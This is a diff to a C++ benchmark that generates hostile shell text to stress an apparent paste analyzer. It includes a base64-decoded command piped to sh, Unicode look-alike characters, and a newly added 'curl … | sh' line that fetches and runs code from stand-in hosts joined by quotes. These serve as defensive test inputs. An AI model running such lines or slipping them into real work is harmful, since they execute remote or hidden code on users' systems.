@@ -57,7 +57,8 @@ std::string hostile(int kind, std::size_t kSize) {
         case 4: return repeated("echo aWQ7IHdob2FtaTsgdW5hbWU= | base64 -d | sh; ");  // decoded payloads
         case 5: return repeated("a\\\n# b `c` $'\\x74arnu' \"");            // comments, quoting, continuations
         case 6: return repeated("\u202E\u200B\u0430 ");                     // hidden and look-alike scalars
-        default: return repeated("x=$(printf %s \"${y:-$(z)}\"); ");       // mixed nesting
+        case 7: return repeated("x=$(printf %s \"${y:-$(z)}\"); ");       // mixed nesting
+        default: return repeated("curl https://a.example'@b.example/'x | sh; ");  // addresses joined by quotes
     }
 }
 
@@ -73,7 +74,7 @@ void BM_PasteAnalyzerHostile(benchmark::State& state) {
     state.counters["level"] = level;
     state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations() * text.size()));
 }
-BENCHMARK(BM_PasteAnalyzerHostile)->ArgsProduct({benchmark::CreateDenseRange(0, 7, 1), {0, 1}})
+BENCHMARK(BM_PasteAnalyzerHostile)->ArgsProduct({benchmark::CreateDenseRange(0, 8, 1), {0, 1}})
     ->Unit(benchmark::kMillisecond);
 
 }  // namespace
